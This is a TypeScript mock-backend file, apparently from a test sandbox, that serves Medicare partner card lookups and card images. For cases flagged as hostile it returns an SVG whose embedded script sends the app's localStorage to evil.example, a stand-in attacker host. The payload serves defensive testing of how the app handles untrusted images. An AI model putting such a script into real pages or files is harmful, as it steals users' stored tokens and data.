import { json, type Answer } from '../families/envelopes';
import { Picture, colour } from '../png';
import type { SandboxState } from '../state';
import { bearerSubscriber } from './auth';
import { on, type HandlerContext } from './registry';

interface MedicareCardFixture {
  token: string;
  medicareNumber: string;
  subscriberNr: string;
  holder: string;
  noImage?: boolean;
  /** Answers an SVG with a script in it, typed as an image. */
  hostileImage?: boolean;
}

interface MedicareCards {
  cards: Record<string, MedicareCardFixture>;
  invalidLinks: string[];
  failingLinks: string[];
}

const MEDICARE = '/ac/partnerships/medicare/';

function cards(state: SandboxState): MedicareCards {
  return state.fixture<MedicareCards>('medicare-cards');
}

function inputToken(ctx: HandlerContext): string {
  const input = ctx.body['input'];
  const token = input && typeof input === 'object' ? (input as Record<string, unknown>)['token'] : undefined;
  return typeof token === 'string' ? token : '';
}

/** Our own card drawing, a PNG: the partner's colours are not ours to copy. */
function cardImage(card: MedicareCardFixture): Buffer {
  const picture = new Picture(856, 540, colour('#ffffff'));
  picture.fill(0, 0, 856, 540, colour('#0b6e4f'), 32);
  picture.fill(0, 150, 856, 70, colour('#095c42'));
  picture.text(48, 56, 'Medicare', 8, colour('#ffffff'));
  picture.text(48, 290, card.medicareNumber, 7, colour('#ffffff'));
  picture.text(48, 410, card.holder, 5, colour('#d8f3e8'));
  return picture.png();
}

/** What a compromised partner could send: a script that would run if shown from the app's origin. */
const HOSTILE_IMAGE =
  '<svg xmlns="http://www.w3.org/2000/svg" width="856" height="540">' +
  '<script>fetch("https://evil.example/?" + encodeURIComponent(JSON.stringify(localStorage)))</script>' +
  '<rect width="856" height="540" fill="#b00020"/></svg>';

/** A card opened within a session belongs to that session's subscriber, as the backend must check. */
function ownedByCaller(ctx: HandlerContext, card: MedicareCardFixture): boolean {
  const caller = bearerSubscriber(ctx);
  return !caller || caller.clientNumber === card.subscriberNr;
}

// The card link is public: the link's token alone names the card, with or without a session.
on({
  [`${MEDICARE}getMedicareByTokenCard`]: (ctx): Answer => {
    const token = inputToken(ctx);
    const fixture = cards(ctx.state);
    if (fixture.invalidLinks.includes(token)) return json.fail('Cartão inválido', '-4');
    if (fixture.failingLinks.includes(token)) return json.fail('Erro ao obter o cartão');
    const card = fixture.cards[token];
    if (!card || !ownedByCaller(ctx, card)) return json.fail('Cartão inválido', '-4');
    ctx.state.documentHashes.add(card.token);
    return json.ok({ token: card.token, medicareNumber: card.medicareNumber, holder: card.holder });
  },

  [`${MEDICARE}createMedicareCardImage`]: (ctx): Answer => {
    const token = inputToken(ctx);
    const card = Object.values(cards(ctx.state).cards).find((candidate) => candidate.token === token);
    if (!card || !ownedByCaller(ctx, card)) return { httpStatus: 404, body: '' };
    const hostile = !!card.hostileImage;
    const name = `cartao-${card.medicareNumber.replace(/[^A-Za-z0-9]/g, '')}.${hostile ? 'svg' : 'png'}`;
    return {
      raw: {
        data: card.noImage ? '' : hostile ? HOSTILE_IMAGE : cardImage(card),
        headers: {
          'Content-Type': hostile ? 'image/svg+xml' : 'image/png',
          'Content-Disposition': `attachment; filename="${name}"`,
          'Cache-Control': 'no-store',
        },
      },
    };
  },
});
